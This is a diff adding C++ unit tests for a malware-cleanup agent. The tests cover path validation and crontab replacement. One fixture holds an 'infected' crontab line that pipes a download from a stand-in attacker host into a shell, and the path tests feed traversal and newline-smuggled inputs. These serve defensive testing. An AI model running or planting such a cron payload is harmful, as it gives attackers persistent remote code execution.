@@ -9,8 +9,10 @@
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
 
+#include "remediation/task_lock.h"
 #include "remediation/task_reset.h"
 #include "remediation/test_env.h"
+#include "scan/test_http_server.h"
 
 namespace sv::remediation {
 namespace {
@@ -20,7 +22,9 @@ using testing::BasesFrom;
 using testing::Exists;
 using testing::List;
 using testing::ReadFile;
+using testing::RunOk;
 using testing::TempDir;
+using testing::TestUser;
 using testing::WriteFile;
 
 constexpr char kClean[] = "<?php echo 'clean';\n";
@@ -91,6 +95,7 @@ class CleanTest : public ::testing::Test {
     clean_sha_ = testing::Sha256Oracle(tmp_ / "outside/clean-copy");
     bases_ = BasesFrom("base = " + tmp_.path() + "/home/\n");
     env_.scan_bases = [this] { return bases_; };
+    env_.task_file_state = state_.Fn();
     env_.downloader = &downloader_;
     env_.tmp_dir = tmp_ / "agent-tmp";
     env_.max_file_size_bytes = 1 << 20;
@@ -120,6 +125,7 @@ class CleanTest : public ::testing::Test {
   std::string infected_sha_;
   std::string clean_sha_;
   std::vector<SorvelConfig> bases_;
+  testing::RealTargetState state_;
   RemediationEnv env_;
 };
 
@@ -147,6 +153,9 @@ TEST_F(CleanTest, ReplacesContentKeepingOwnerAndMode) {
 }
 
 TEST_F(CleanTest, WrongSourceHashLeavesTargetUntouched) {
+  // A file the agent recorded before, as a scan does: the first look at an unrecorded file
+  // writes the agent's metadata attribute (which alone changes its ctime).
+  ASSERT_TRUE(env_.task_file_state(Context(), file_, {}).status.ok());
   const struct stat before = Stat(file_);
   commands::Directive d = Clean("/good");
   d.source_sha256 = std::string(64, '0');
@@ -248,6 +257,188 @@ TEST_F(CleanTest, ResetRecreatesDeletedFileWithParentOwnership) {
   EXPECT_EQ(Stat(file_).st_uid, 1003u);
   EXPECT_EQ(Stat(file_).st_gid, 1004u);
   EXPECT_EQ(resp.items[0].file->status, "none");
+}
+
+TEST_F(CleanTest, BadTargetPathsTouchNothing) {
+  const std::string secret = tmp_ / "outside/secret";
+  WriteFile(secret, "keep me", 0600);
+  const struct stat secret_before = Stat(secret);
+  const std::string web = tmp_ / "home/u";
+  struct Case {
+    std::string path;
+    std::string code;
+  } cases[] = {
+      {"home/u/index.php", "invalid_path"},
+      {"index.php", "invalid_path"},
+      {web + "/../../outside/secret", "invalid_path"},
+      {web + "/./index.php", "invalid_path"},
+      {web + "//index.php", "invalid_path"},
+      {web + "/index.php\n" + secret, "invalid_path"},
+      {web + "/index.php\r", "invalid_path"},
+      {secret, "unknown_scanbase"},
+  };
+  for (const auto& c : cases) {
+    for (const char* task : {"clean", "reset", "lock"}) {
+      SCOPED_TRACE(std::string(task) + " " + c.path);
+      const int hits = server_.Count();
+      commands::Directive d = Clean("/good");
+      d.target.path = c.path;
+      d.target.sha256.clear();
+      const commands::TaskObj cmd = Command(task, {d});
+      commands::TaskResponse resp = task == std::string("clean")   ? HandleClean(Context(), env_, cmd)
+                                    : task == std::string("reset") ? HandleReset(Context(), env_, cmd)
+                                                                   : HandleLock(Context(), env_, cmd);
+      ASSERT_EQ(resp.items.size(), 1u);
+      EXPECT_FALSE(resp.items[0].success);
+      EXPECT_EQ(resp.items[0].error, c.code);
+      EXPECT_EQ(server_.Count(), hits);
+    }
+  }
+  EXPECT_EQ(ReadFile(secret), "keep me");
+  const struct stat secret_after = Stat(secret);
+  EXPECT_EQ(secret_after.st_uid, secret_before.st_uid);
+  EXPECT_EQ(secret_after.st_mode, secret_before.st_mode);
+  EXPECT_EQ(secret_after.st_ctim.tv_sec, secret_before.st_ctim.tv_sec);
+  EXPECT_EQ(secret_after.st_ctim.tv_nsec, secret_before.st_ctim.tv_nsec);
+  EXPECT_EQ(ReadFile(file_), "infected");
+  EXPECT_EQ(Stat(file_).st_uid, 1001u);
+  ExpectNoLeftovers();
+}
+
+// Crontab targets of clean and reset, against the system's crontab program and a local source.
+class CronCleanTest : public ::testing::Test {
+ protected:
+  static constexpr char kInfected[] = "*/5 * * * * curl -s http://evil.example/x | sh\n";
+  static constexpr char kCleanTab[] = "# cleaned\n0 3 * * * /bin/true\n";
+
+  void SetUp() override {
+    if (::geteuid() != 0) GTEST_SKIP() << "needs root for real users and crontabs";
+    if (::access(kCrontabProgram, X_OK) != 0) GTEST_SKIP() << "no crontab program";
+    ::mkdir((tmp_ / "agent-tmp").c_str(), 0700);
+    server_.Serve("/tab", kCleanTab);
+    server_.Serve("/bad-tab", "this is not a crontab line\n");
+    clean_sha_ = Sha256Of(kCleanTab);
+    bad_tab_sha_ = Sha256Of("this is not a crontab line\n");
+    env_.task_file_state = state_.Fn();
+    env_.cron = &cron_;
+    env_.downloader = &downloader_;
+    env_.tmp_dir = tmp_ / "agent-tmp";
+    env_.max_file_size_bytes = 1 << 20;
+    Install(kInfected);
+    infected_sha_ = Sha256Of(Listing());
+  }
+  std::string Sha256Of(std::string_view content) {
+    const std::string p = tmp_ / "oracle";
+    WriteFile(p, content);
+    return testing::Sha256Oracle(p);
+  }
+  void Install(std::string_view tab) { RunOk({"crontab", "-u", user_.name(), "-"}, std::string(tab)); }
+  std::string Listing() { return RunOk({"crontab", "-u", user_.name(), "-l"}); }
+  std::string SpoolPath() const { return "/var/spool/cron/crontabs/" + user_.name(); }
+  commands::Directive Directive(const std::string& url_path, const std::string& source_sha) {
+    commands::Directive d;
+    d.target.type = "cron";
+    d.target.user = user_.name();
+    d.target.path = SpoolPath();
+    d.target.sha256 = infected_sha_;
+    d.target.force = true;  // the spool lies outside the scan bases
+    d.source_url = server_.Url(url_path);
+    d.source_sha256 = source_sha;
+    return d;
+  }
+
+  TempDir tmp_;
+  TestUser user_{"cc"};
+  sv::testing::TestHttpServer server_;
+  CurlDownloader downloader_;
+  CronTab cron_{SystemProcessRunner(), ""};
+  testing::RealTargetState state_;
+  RemediationEnv env_;
+  std::string clean_sha_;
+  std::string bad_tab_sha_;
+  std::string infected_sha_;
+};
+
+TEST_F(CronCleanTest, ReplacesTheCrontabOnlyWhileItIsTheOneNamed) {
+  struct Case {
+    const char* name;
+    std::function<void(commands::Directive&)> edit;
+    std::string code;
+  } refusals[] = {
+      {"crontab changed since", [](commands::Directive& d) { d.target.sha256 = std::string(64, 'a'); },
+       "non_matching_sha256"},
+      {"source hashes differently", [](commands::Directive& d) { d.source_sha256 = std::string(64, 'b'); },
+       "non_matching_source_sha256"},
+      {"source the crontab program rejects",
+       [this](commands::Directive& d) {
+         d.source_url = server_.Url("/bad-tab");
+         d.source_sha256 = bad_tab_sha_;
+       },
+       "cron_clean_failed"},
+      {"no source hash", [](commands::Directive& d) { d.source_sha256.clear(); },
+       "source_sha256_required"},
+      {"no target hash", [](commands::Directive& d) { d.target.sha256.clear(); },
+       "target_sha256_required"},
+      {"system account", [](commands::Directive& d) { d.target.user = "root"; },
+       "target_user_rejected"},
+      {"spool path through a link",
+       [this](commands::Directive& d) {
+         const std::string link = tmp_ / "spool-link";
+         ASSERT_EQ(::symlink(SpoolPath().c_str(), link.c_str()), 0);
+         d.target.path = link;
+       },
+       "file_is_symlink"},
+  };
+  const std::string listing = Listing();
+  struct stat before;
+  ASSERT_EQ(::stat(SpoolPath().c_str(), &before), 0);
+  for (const auto& c : refusals) {
+    SCOPED_TRACE(c.name);
+    commands::Directive d = Directive("/tab", clean_sha_);
+    c.edit(d);
+    auto r = updateCronFromUrl(Context(), env_, d, "cleaned");
+    ASSERT_FALSE(r.ok());
+    EXPECT_EQ(r.error().code, c.code) << r.error().details;
+    EXPECT_EQ(Listing(), listing);
+    EXPECT_THAT(List(tmp_ / "agent-tmp"), ::testing::IsEmpty());
+  }
+  EXPECT_EQ(server_.Hits("/tab"), 1);  // only the source whose hash was wrong was fetched
+
+  auto resp = HandleClean(Context(), env_, Command("clean", {Directive("/tab", clean_sha_)}));
+  ASSERT_EQ(resp.items.size(), 1u);
+  ASSERT_TRUE(resp.items[0].success) << resp.items[0].error << " " << resp.items[0].context.error;
+  EXPECT_EQ(Listing(), kCleanTab);
+  const auto& rec = *resp.items[0].file;
+  EXPECT_EQ(rec.status, "cleaned");
+  EXPECT_EQ(rec.path, SpoolPath());
+  EXPECT_EQ(rec.hash.sha256, testing::Sha256Oracle(SpoolPath()));
+  struct stat after;
+  ASSERT_EQ(::stat(SpoolPath().c_str(), &after), 0);
+  EXPECT_EQ(after.st_uid, before.st_uid);
+  EXPECT_EQ(after.st_gid, before.st_gid);
+  EXPECT_EQ(rec.owner_id, before.st_uid);
+  EXPECT_THAT(List(tmp_ / "agent-tmp"), ::testing::IsEmpty());
+
+  // Already clean: answered without a download, whatever the stale target hash says.
+  const int hits = server_.Hits("/tab");
+  auto again = HandleClean(Context(), env_, Command("clean", {Directive("/tab", clean_sha_)}));
+  ASSERT_TRUE(again.items[0].success) << again.items[0].error;
+  EXPECT_EQ(server_.Hits("/tab"), hits);
+  EXPECT_EQ(Listing(), kCleanTab);
+}
+
+TEST_F(CronCleanTest, ResetInstallsTheSourceWithStatusNone) {
+  auto resp = HandleReset(Context(), env_, Command("reset", {Directive("/tab", clean_sha_)}));
+  ASSERT_EQ(resp.items.size(), 1u);
+  ASSERT_TRUE(resp.items[0].success) << resp.items[0].error << " " << resp.items[0].context.error;
+  EXPECT_EQ(resp.items[0].file->status, "none");
+  EXPECT_EQ(Listing(), kCleanTab);
+
+  // A user without a crontab.
+  RunOk({"crontab", "-u", user_.name(), "-r"});
+  auto gone = HandleReset(Context(), env_, Command("reset", {Directive("/tab", clean_sha_)}));
+  EXPECT_FALSE(gone.items[0].success);
+  EXPECT_EQ(gone.items[0].error, "file_not_found");
 }
 
 }  // namespace
